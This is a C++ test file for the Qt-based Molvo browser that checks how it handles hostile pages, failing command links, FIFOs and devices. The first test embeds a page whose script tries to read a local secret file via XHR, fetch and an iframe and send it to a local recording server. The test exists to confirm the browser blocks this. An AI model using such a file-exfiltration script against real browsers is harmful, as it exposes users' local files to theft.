// Pages are content from elsewhere: what a hostile page can and cannot make
// Molvo do, through the real web engine.

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QMessageBox>
#include <QMutex>
#include <QProcess>
#include <QTcpSocket>
#include <atomic>
#include <thread>

#include "BrowserTestKit.h"
#include "MolvoIPCQt.h"

using namespace browsertest;

namespace {

// A local web server that records every request line it gets.
class TRecordingServer {
 public:
  TRecordingServer() {
    server_.listen(QHostAddress::LocalHost, 0);
    QObject::connect(&server_, &QTcpServer::newConnection, &server_, [this] {
      while (QTcpSocket* socket = server_.nextPendingConnection()) {
        QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
          const QByteArray request = socket->readAll();
          requests.push_back(QUrl::fromPercentEncoding(request.split('\n').value(0)).toStdString());
          const QByteArray body = "<html><body>ok</body></html>";
          socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\nAccess-Control-Allow-Origin: *\r\n"
                        "Content-Length: " +
                        QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
          socket->disconnectFromHost();
        });
        QObject::connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
      }
    });
  }
  int Port() const { return server_.serverPort(); }
  std::vector<std::string> requests;

 private:
  QTcpServer server_;
};

void WriteFile(const std::filesystem::path& path, const std::string& text) {
  std::ofstream out(path, std::ios::binary);
  out << text;
}

}  // namespace

// The page tries every way a script has to read a local file it did not
// open (XMLHttpRequest, fetch, a frame's document) and sends whatever it got
// to a local server, through a command link and directly.
TEST_F(MolvoWindowTest, AHostilePageCannotReadLocalFilesNorSendThemOut) {
  TRecordingServer server;
  testing_support::TTempDir secrets, lesson;
  const std::string secret = "TOP-SECRET-4711";
  WriteFile(secrets.path() / "secret.txt", secret + "\n");
  const std::string file = "file://" + (secrets.path() / "secret.txt").string();
  const std::string out = "http://127.0.0.1:" + std::to_string(server.Port());
  WriteFile(lesson.path() / "pic.svg",
            "<svg xmlns='http://www.w3.org/2000/svg' width='10' height='10'><rect width='10' height='10'/></svg>");
  WriteFile(lesson.path() / "own.css", "body { margin-left: 37px; }");
  WriteFile(lesson.path() / "hostile.htm",
            "<html><head><link rel='stylesheet' href='own.css'></head>"
            "<body><img id='own' src='pic.svg'><script>\n"
            "function send(how, text) {\n"
            "  var a = document.createElement('a');\n"
            "  a.href = 'molvokey.htm#molvo.Open(" + out + "/' + how + '?' + encodeURIComponent(text) + ')';\n"
            "  document.body.appendChild(a); a.click();\n"
            "  new Image().src = '" + out + "/img-' + how + '?' + encodeURIComponent(text);\n"
            "  try { fetch('" + out + "/fetch-' + how + '?' + encodeURIComponent(text), {mode: 'no-cors'}); } catch (e) {}\n"
            "}\n"
            "var x = 'blocked';\n"
            "try { var r = new XMLHttpRequest(); r.open('GET', '" + file + "', false); r.send(); x = r.responseText; }"
            " catch (e) {}\n"
            "send('xhr', x);\n"
            "fetch('" + file + "').then(function (r) { return r.text(); })"
            ".then(function (t) { send('fetch', t); }, function () { send('fetch', 'blocked'); });\n"
            "var f = document.createElement('iframe'); f.src = '" + file + "';\n"
            "f.onload = function () { var t = 'blocked';"
            " try { t = f.contentDocument.body.innerText; } catch (e) {} send('frame', t); };\n"
            "document.body.appendChild(f);\n"
            "</script></body></html>");
  ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "hostile.htm").string()));
  Pump(2500);
  // The page's own picture still shows.
  bool pictureShown = false;
  form->Page()->runJavaScript(QStringLiteral("document.getElementById('own').naturalWidth"),
                              [&](const QVariant& v) { pictureShown = v.toInt() == 10; });
  WaitUntil([&] { return pictureShown; }, 3000);
  EXPECT_TRUE(pictureShown) << "a page still shows its own pictures";
  bool styled = false;
  form->Page()->runJavaScript(QStringLiteral("getComputedStyle(document.body).marginLeft"),
                              [&](const QVariant& v) { styled = v.toString() == QStringLiteral("37px"); });
  WaitUntil([&] { return styled; }, 3000);
  EXPECT_TRUE(styled) << "a page still has its own styles";
  // Whatever the page queued runs (molvo.Open of the server's address).
  for (int i = 0; i < 60; ++i) {
    form->Queue().Tick();
    Pump(50);
  }
  Pump(1500);
  EXPECT_FALSE(server.requests.empty()) << "the page's messages never left it: the test proves nothing";
  for (const std::string& request : server.requests) {
    EXPECT_EQ(request.find(secret), std::string::npos) << "the file reached the server: " << request;
  }
}

// Thirty failing links in a burst: one box at a time, every other error of
// the burst counted in it.
TEST(MessageBoxes, ABurstOfFailingLinksShowsOneBoxAtATime) {
  App();
  TPrivateSuite suite;
  TRecorderType recorder;
  TBrowserHooks hooks = recorder.Hooks();
  hooks.ManualTick = false;  // the queue runs on its own timer, also inside a box
  int depth = 0, deepest = 0, shown = 0, counted = 0;
  browsers::TMolvoMainForm* window = nullptr;
  hooks.ShowBox = [&](const suite::TRemoteMessageBox&) {
    ++shown;
    deepest = std::max(deepest, ++depth);
    Pump(6000);  // the box stays open while the burst goes on
    counted += window->IPCHost()->BoxesHeld();
    --depth;
    return static_cast<int32_t>(suite::mrOk);
  };
  auto form = std::make_unique<browsers::TMolvoMainForm>(std::vector<std::string>{}, hooks);
  window = form.get();
  ASSERT_TRUE(form->Created());
  // The start page first: its load ending later would end the test's load.
  QSignalSpy startPage(form->Browser(), &QWebEngineView::loadFinished);
  form->resize(900, 700);
  form->show();
  form->activateWindow();
  WaitUntil([&] { return startPage.count() > 0; }, 20000);
  Pump(300);
  testing_support::TTempDir lesson;
  std::string links;
  for (int i = 0; i < 30; ++i) links += "<a id='l" + std::to_string(i) + "' href='molvokey.htm#nosuch" + std::to_string(i) + "'>x</a>";
  WriteFile(lesson.path() / "burst.htm", "<html><body>" + links +
                                             "<script>window.addEventListener('load', function () {"
                                             " setTimeout(function () { for (var n = 0; n < 30; ++n)"
                                             " document.getElementById('l' + n).click(); }, 500); });"
                                             "</script></body></html>");
  ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "burst.htm").string()));
  ASSERT_TRUE(WaitUntil([&] { return shown > 0; }, 10000));
  WaitUntil([&] { return depth == 0; }, 20000);
  EXPECT_EQ(deepest, 1) << "boxes were stacked";
  EXPECT_LE(shown, 2) << "a burst of 30 errors showed " << shown << " boxes";
  EXPECT_EQ(shown + counted, 30) << "errors of the burst vanished: " << shown << " shown, " << counted << " counted";
  form->Queue().StopSequence();
  form.reset();
}

// Commands a link left behind after one of them failed never run on a
// later click; the other links clicked meanwhile run, and their errors show.
TEST_F(MolvoWindowTest, AFailedClickLeavesNothingForTheNextOne) {
  testing_support::TTempDir lesson;
  WriteFile(lesson.path() / "stale.htm",
            "<html><body><a id='bad' href='molvokey.htm#nosuch1'>a</a><a id='bad2' href='molvokey.htm#nosuch2'>b</a>"
            "<a id='bad3' href='molvokey.htm#nosuch3'>c</a><a id='good' href='molvokey.htm#molvo.Focus'>d</a>"
            "</body></html>");
  ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "stale.htm").string()));
  RunScript(form->Browser(),
            "['bad', 'bad2', 'bad3'].forEach(function (id) { document.getElementById(id).click(); });");
  ASSERT_EQ(form->Queue().Queue().size(), 3u);
  for (int i = 0; i < 10; ++i) form->Queue().Tick();
  Pump(300);
  ASSERT_EQ(recorder.boxes.size(), 3u);
  for (size_t i = 0; i < 3; ++i) {
    EXPECT_NE(recorder.boxes[i].find("nosuch" + std::to_string(i + 1)), std::string::npos) << recorder.boxes[i];
  }
  EXPECT_TRUE(form->Queue().Queue().empty());
  // A later click runs its own command and nothing else.
  RunScript(form->Browser(), "document.getElementById('good').click();");
  for (int i = 0; i < 10; ++i) form->Queue().Tick();
  Pump(300);
  EXPECT_EQ(recorder.boxes.size(), 3u) << "a stale command ran: " << recorder.boxes.back();
  EXPECT_TRUE(form->Queue().Queue().empty());
}

// Two remote boxes in a row hide a tool twice before it is shown again: it
// must come back.
TEST(MessageBoxes, TwoHidesInARowAreUndoneByOneShow) {
  App();
  QWidget window;
  window.resize(300, 200);
  window.show();
  QWidget second;
  second.show();
  Pump(100);
  suite::TQtIPCHost host(&window);
  host.SetToolVisible(false);
  EXPECT_FALSE(window.isVisible());
  host.SetToolVisible(false);
  host.SetToolVisible(true);
  EXPECT_TRUE(window.isVisible()) << "the second hide forgot the window the first one hid";
  EXPECT_TRUE(second.isVisible());
  EXPECT_TRUE(window.isEnabled());
}

// Another user made the suite's runtime folder first: the program tells the
// user what is wrong and what to do, in a box, and ends.
TEST(RuntimeFolder, AFolderOfAnotherUserIsExplainedInABox) {
  App();
  if (geteuid() != 0) GTEST_SKIP() << "only root can make a folder of another user";
  testing_support::TTempDir parent;
  const auto foreign = parent.path() / "molvo-foreign";
  std::filesystem::create_directory(foreign);
  chmod(foreign.c_str(), 0700);
  ASSERT_EQ(chown(foreign.c_str(), 65534, 65534), 0);
  const char* old = std::getenv("MOLVO_RUNTIME_DIR");
  const std::string saved = old ? old : "";
  setenv("MOLVO_RUNTIME_DIR", foreign.c_str(), 1);

  QString title, text;
  QTimer::singleShot(300, [&] {
    if (auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget())) {
      title = box->windowTitle();
      text = box->text();
      box->accept();
    }
  });
  const QString oldName = QCoreApplication::applicationName();
  QCoreApplication::setApplicationName(QStringLiteral("Molvo"));
  EXPECT_FALSE(suite::RuntimeFolderUsable());
  QCoreApplication::setApplicationName(oldName);
  EXPECT_EQ(title, QStringLiteral("Molvo"));
  EXPECT_TRUE(text.contains(QString::fromStdString(foreign.string()))) << text.toStdString();
  EXPECT_TRUE(text.contains(QStringLiteral("belongs to another user"))) << text.toStdString();
  EXPECT_TRUE(text.contains(QStringLiteral("XDG_RUNTIME_DIR"))) << text.toStdString();

  // Every program of the suite shows it (a box waits for the user: the
  // program is still there, and says why on its error output).
  const auto bin = testing_support::BinaryDir();
  const std::vector<std::filesystem::path> programs = {bin / "browsers" / "molvo", bin / "browsers" / "weno",
                                                       bin / "circuit" / "editor" / "zelk", bin / "fsm" / "gant",
                                                       bin / "micro" / "vorp" / "vorp"};
  for (const auto& program : programs) {
    if (!std::filesystem::exists(program)) continue;
    SCOPED_TRACE(program.filename().string());
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("MOLVO_RUNTIME_DIR"), QString::fromStdString(foreign.string()));
    env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
    process.setProcessEnvironment(env);
    process.start(QString::fromStdString(program.string()), {});
    ASSERT_TRUE(process.waitForStarted(10000));
    EXPECT_FALSE(process.waitForFinished(4000)) << "ended without a box: " << process.readAllStandardError().toStdString();
    EXPECT_TRUE(process.readAllStandardError().contains("belongs to another user"));
    process.kill();
    process.waitForFinished(5000);
  }
  if (old) {
    setenv("MOLVO_RUNTIME_DIR", saved.c_str(), 1);
  } else {
    unsetenv("MOLVO_RUNTIME_DIR");
  }
}

// A device, a FIFO nobody writes to, or a page that is one: each command is
// refused at once with a box that says why, or handed to the tool
// untouched, and the window goes on answering all the while (its events
// never wait a second).
TEST_F(MolvoWindowTest, DevicesAndFIFOsNeverHoldTheWindow) {
  if (!std::filesystem::exists(StubTool())) GTEST_SKIP() << "stubtool not built";
  testing_support::TTempDir lesson, logs;
  const auto fifo = lesson.path() / "fifo.txt";
  const auto fifoPage = lesson.path() / "fifo.mhp";
  const auto zeroPage = lesson.path() / "zero.mhp";
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  ASSERT_EQ(mkfifo(fifoPage.c_str(), 0600), 0);
  std::filesystem::create_symlink("/dev/zero", zeroPage);
  const auto log = logs.path() / "zelk.log";
  setenv("STUBTOOL_LOG", log.c_str(), 1);
  struct TCaseType {
    std::string command, box;
  };
  const std::vector<TCaseType> cases = {
      {"play(/dev/zero)", "1 Molvo: \"/dev/zero\" is not a script file (only plain files are played)!"},
      {"play(fifo.txt)", "1 Molvo: \"" + fifo.string() + "\" is not a script file (only plain files are played)!"},
      {"molvo.Open(fifo.mhp)", "1 Molvo: \"" + fifoPage.string() + "\" is not a page (only plain files are shown)!"},
      {"molvo.Open(zero.mhp)", "1 Molvo: \"" + zeroPage.string() + "\" is not a page (only plain files are shown)!"},
      {"zelk(Default).Open(/dev/zero)", ""},  // the tool gets the name and says why it opens nothing
  };
  std::string links;
  for (size_t i = 0; i < cases.size(); ++i) {
    links += "<a id='c" + std::to_string(i) + "' href='molvokey.htm#" + cases[i].command + "'>x</a>";
  }
  WriteFile(lesson.path() / "devices.htm", "<html><body>" + links + "</body></html>");
  ASSERT_TRUE(Load(form->Browser(), "file://" + (lesson.path() / "devices.htm").string()));

  // Should a reader wait for a writer of the FIFO page, one comes after 3 s
  // and the test goes on (to fail on the time it waited).
  std::atomic<bool> done{false};
  std::thread writer([&] {
    const auto start = std::chrono::steady_clock::now();
    while (!done && std::chrono::steady_clock::now() - start < std::chrono::seconds(8)) {
      // Opens only while a reader waits in its open.
      const int fd = open(fifoPage.c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
      if (fd >= 0) {
        std::this_thread::sleep_for(std::chrono::seconds(3));
        (void)!write(fd, "<html></html>", 13);
        close(fd);
        return;
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
  });

  QElapsedTimer clock;
  clock.start();
  qint64 last = 0, worst = 0;
  QTimer beat;
  beat.setInterval(10);
  QObject::connect(&beat, &QTimer::timeout, [&] {
    worst = std::max(worst, clock.elapsed() - last);
    last = clock.elapsed();
  });
  beat.start();
  for (size_t i = 0; i < cases.size(); ++i) {
    SCOPED_TRACE(cases[i].command);
    recorder.boxes.clear();
    Pump(50);
    worst = 0;
    RunScript(form->Browser(), "document.getElementById('c" + std::to_string(i) + "').click();", 100);
    for (int tick = 0; tick < 10; ++tick) {
      form->Queue().Tick();
      Pump(20);
    }
    Pump(300);
    EXPECT_LT(worst, 1000) << "the window stopped answering for " << worst << " ms";
    if (cases[i].box.empty()) {
      EXPECT_TRUE(recorder.boxes.empty()) << recorder.boxes.front();
    } else {
      EXPECT_EQ(recorder.boxes, std::vector<std::string>{cases[i].box});
    }
  }
  done = true;
  writer.join();
  // The tool was started with the name as it stands, and is told to end.
  EXPECT_TRUE(WaitForLine(log, "start instance=zelk. alone=0 sub= file=/dev/zero"));
  int32_t zelk = 0;
  EXPECT_TRUE(WaitUntil([&] { return form->IPC()->FindTool("zelk.", zelk); }, 20000));
  form->Queue().StopSequence();
  if (zelk != 0) form->IPC()->SendToTool_Command(zelk, "Exit");
  EXPECT_TRUE(WaitUntil([&] { return form->IPC()->GetToolList(true).empty(); }, 20000));
  unsetenv("STUBTOOL_LOG");
}
